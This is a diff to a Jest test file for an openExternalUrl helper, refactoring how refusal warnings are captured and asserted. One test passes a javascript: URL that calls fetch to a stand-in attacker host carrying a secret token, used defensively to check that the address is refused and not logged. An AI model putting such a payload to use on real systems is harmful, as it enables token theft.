@@ -6,9 +6,11 @@ describe('openExternalUrl', () => {
   let openURL: jest.SpyInstance;
   beforeEach(() => {
     openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
-    jest.spyOn(console, 'warn').mockImplementation(() => {});
   });
   afterEach(() => jest.restoreAllMocks());
+
+  /** Holds back the refusal's warning in a test that provokes it (restored after each test). */
+  const catchWarnings = () => jest.spyOn(console, 'warn').mockImplementation(() => undefined);
 
   it.each([
     ['https://school.example.com/a b', undefined, 'https://school.example.com/a%20b'],
@@ -37,17 +39,20 @@ describe('openExternalUrl', () => {
     ['', undefined],
     [undefined, undefined],
   ])('refuses %j (allowing %j) with a log', async (input, allow) => {
+    const warn = catchWarnings();
     await expect(openExternalUrl(input, { allow })).resolves.toBe(false);
     expect(openURL).not.toHaveBeenCalled();
-    expect(console.warn).toHaveBeenCalledWith(
+    expect(warn).toHaveBeenCalledWith(
       'Refused to open an external address with the scheme:',
       expect.any(String),
     );
   });
 
   it('never logs the refused address itself', async () => {
+    const warn = catchWarnings();
     await openExternalUrl('javascript:fetch("https://evil.example/?t=secret-token")');
-    expect(JSON.stringify((console.warn as jest.Mock).mock.calls)).not.toContain('secret-token');
+    expect(warn).toHaveBeenCalledTimes(1);
+    expect(JSON.stringify(warn.mock.calls)).not.toContain('secret-token');
   });
 
   it("passes the system's failure on to the caller", async () => {
